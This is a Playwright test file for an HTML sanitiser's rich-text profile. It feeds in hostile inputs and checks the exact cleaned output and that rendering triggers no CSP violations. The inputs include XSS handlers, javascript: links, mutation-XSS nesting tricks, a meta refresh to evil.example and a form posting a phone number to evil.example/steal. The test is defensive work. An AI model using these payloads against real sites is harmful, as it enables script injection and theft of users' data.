import { test, expect } from './fixtures'

// The sanitiser is checked where it runs: a real browser DOM (the unit DOM lets handlers through).
const CASES: [string, string, string][] = [
  ['a style sheet goes with its text', '<style>body{display:none}</style><p>题目</p>', '<p>题目</p>'],
  ['a style sheet holding markup goes whole', '<STYLE type="text/css"><img src=x onerror=alert(1)></style ><p>b</p>', '<p>b</p>'],
  ['link, meta and base go', '<link rel="stylesheet" href="/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><p>a</p>', '<p>a</p>'],
  ['script and handlers go', '<p onclick="alert(1)">a<script>alert(2)</script></p><img src=x onerror=alert(3)>', '<p>a</p>'],
  ['a fixed full-screen overlay keeps only its text styles', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:red">抢答</div>', '<div data-style="color: red">抢答</div>'],
  ['transform, url() and var() go', '<p style="transform:scale(9);background-color:blue;background-image:url(https://evil.example/t.png)">x</p><p style="color:var(--x)">y</p>', '<p data-style="background-color: blue">x</p><p>y</p>'],
  ['url() hidden in a kept property goes', '<p style="border: 1px solid url(javascript:alert(1))">x</p>', '<p>x</p>'],
  ['comments and escapes drop the whole style', '<p style="pos/**/ition:fixed;color:red">x</p><p style="\\70 osition:fixed">y</p>', '<p>x</p><p>y</p>'],
  ['text and box properties stay', '<p style="color:#333;font-size:16px;font-weight:bold;font-style:italic;text-align:center;text-decoration:underline;line-height:1.6;margin:4px 0;padding:2px;border:1px solid #ccc">x</p>', '<p data-style="color: #333; font-size: 16px; font-weight: bold; font-style: italic; text-align: center; text-decoration: underline; line-height: 1.6; margin: 4px 0; padding: 2px; border: 1px solid #ccc">x</p>'],
  ['width and height are capped at 100%', '<div style="width:300%;height:120%">x</div><div style="width:50%">y</div>', '<div data-style="width: 100%; height: 100%">x</div><div data-style="width: 50%">y</div>'],
  ['negative margins go', '<p style="margin-top:-9999px;color:red">x</p>', '<p data-style="color: red">x</p>'],
  ['a form and its controls go, their text stays', '<form action="https://evil.example/steal" method="post">手机号<input name="phone"><button>提交</button><select><option>1</option></select><textarea>t</textarea></form>', '手机号'],
  ['frames, objects and embeds go', '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf"><p>a</p>', '<p>a</p>'],
  ['a javascript: link goes nowhere', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
  ['an outside link is kept aside for the app', '<a href="https://other.example/a?b=1" target="_top">外链</a>', '<a data-link="https://other.example/a?b=1">外链</a>'],
  ['a relative or server path goes nowhere', '<a href="/api/user/logout">退出</a><a href="../x">相对</a><a href="//evil.example/">协议相对</a>', '<a>退出</a><a>相对</a><a>协议相对</a>'],
  ['a page of the app is kept for the app', '<a href="/pages/subUser/help/detail?id=8">帮助</a><a href="/pages/nope/nope">无</a>', '<a data-link="/pages/subUser/help/detail?id=8">帮助</a><a>无</a>'],
  ['classes and ids go (the app’s own classes include overlays)', '<div class="e-overlay" id="app">x</div>', '<div>x</div>'],
  ['a data-style of the server’s own goes', '<p data-style="position: fixed">x</p>', '<p>x</p>'],
  ['pictures only from our hosts', '<img src="https://evil.example/t.png"><img src="/files/a.png" alt="a"><img src="data:image/png;base64,AA==">', '<img src="ORIGIN/files/a.png" alt="a">'],
  ['nested mXSS: noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
  ['nested mXSS: svg and math', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', '<p></p>'],
  ['nested mXSS: math in a table', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
  ['nested mXSS: form in form', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>', ''],
  ['style and handler names inside a value are text', '<p title="style=x onclick=y" style="color:red" onclick="alert(1)">t</p>', '<p title="style=x onclick=y" data-style="color: red">t</p>'],
  ['a mixed-case scheme goes nowhere', '<a href=" JaVaScRiPt:alert(1)">x</a><a href="HTTPS://other.example/">y</a>', '<a>x</a><a data-link="https://other.example/">y</a>'],
  ['a template hides nothing', '<template><img src=x onerror=alert(1)></template><p>b</p>', '<p>b</p>'],
]

test('the rich-text profile cleans hostile shapes to exactly this', async ({ page, server }) => {
  await page.goto('/testbed.html#richText')
  await page.waitForFunction(() => '__richText' in window)
  const got = await page.evaluate((inputs) => inputs.map((h) => (window as unknown as { __richText: { clean(h: string): string } }).__richText.clean(h)), CASES.map((c) => c[1]))
  const want = CASES.map(([name, , out]) => [name, out.replace('ORIGIN', server.url)])
  expect(CASES.map(([name], i) => [name, got[i]])).toEqual(want)
})

test('drawn rich text keeps its styles under the policy, runs nothing, and sends links through the app', async ({ page, server }) => {
  const violations: string[] = []
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => console.log(`csp-violation ${e.violatedDirective} ${e.sourceFile}:${e.lineNumber}`))
  })
  page.on('console', (m) => {
    if (m.text().startsWith('csp-violation')) violations.push(m.text())
  })
  page.on('dialog', (d) => {
    violations.push(`dialog: ${d.message()}`)
    void d.dismiss()
  })
  await page.context().route('https://other.example/**', (r) => r.fulfill({ body: 'outside', contentType: 'text/plain' }))
  await page.goto('/testbed.html#richText')
  await page.waitForFunction(() => '__richText' in window)
  const popup = page.waitForEvent('popup')
  await page.evaluate(() => {
    ;(window as unknown as { __richText: { show(h: string): void } }).__richText.show(
      '<p style="color: rgb(255, 0, 0); position: fixed" onclick="alert(1)">红字</p><a href="https://other.example/">外链</a><img src="x" onerror="alert(1)"><style>p{display:none}</style>',
    )
  })
  const red = page.getByText('红字')
  await expect(red).toHaveCSS('color', 'rgb(255, 0, 0)')
  await expect(red).toHaveCSS('position', 'static')
  await page.getByText('外链').click()
  expect((await popup).url()).toBe('https://other.example/')
  expect(page.url()).toBe(`${server.url}/testbed.html#richText`)
  expect(violations).toEqual([])
})
